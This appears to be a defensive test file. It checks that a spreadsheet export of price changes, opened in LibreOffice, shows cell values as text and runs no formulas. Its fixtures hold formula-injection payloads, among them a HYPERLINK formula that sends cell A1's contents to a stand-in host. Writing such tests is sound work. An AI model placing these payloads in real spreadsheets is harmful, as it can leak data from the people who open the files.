import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import type { PriceChange } from '../data/changeTypes';
import { writeWorkbook } from '../data/spreadsheet/workbook';
import { cellTexts, hasLibreOffice, openedInLibreOffice } from '../test-support/libreOffice';
import { changesSheet } from './changesTable';

/** Rows whose names, units and references a spreadsheet would run if written as they are. */
function row(id: string, texts: Partial<PriceChange>, change: number): PriceChange {
  return {
    id,
    ref_number: `1.${id}`,
    name: `Article ${id}`,
    unit: 'Pièce',
    price_min: 0,
    price_max: 0,
    last_updated: '',
    category_id: '1',
    category_name: 'Fournitures',
    family_id: 'f1',
    family_name: 'Papeterie',
    old_price: 1000,
    new_price: 1000 + change,
    change,
    change_percent: change / 10,
    changed_at: Date.UTC(2026, 11, 24, 13, 52),
    last_change_id: 1,
    favorite: false,
    ...texts,
  };
}

const ROWS = [
  row('1', { name: '=HYPERLINK("http://example.test/?"&A1,"Cliquez")' }, 250),
  row('2', { name: '=2+3', unit: '+1' }, -35),
  row('3', { ref_number: '@SUM(1)', family_name: '-3+3' }, -100),
];

(hasLibreOffice ? describe : describe.skip)("the changes screen's .xlsx, opened in LibreOffice Calc", () => {
  it('shows the names as text, with no formula, and the falls as numbers', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'changes-xlsx-'));
    try {
      const file = path.join(dir, 'changements.xlsx');
      fs.writeFileSync(file, await writeWorkbook([changesSheet(ROWS)], 'xlsx'));
      const content = openedInLibreOffice(file);
      expect(content).not.toContain('table:formula');
      const shown = cellTexts(content);
      expect(shown).toEqual(
        expect.arrayContaining([
          `'=HYPERLINK("http://example.test/?"&A1,"Cliquez")`,
          "'=2+3",
          "'+1",
          "'@SUM(1)",
          "'-3+3",
        ]),
      );
      expect(shown).not.toContain('Cliquez');
      expect(content).toMatch(/office:value-type="(?:float|currency)" office:value="-35"/);
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  }, 180_000);
});
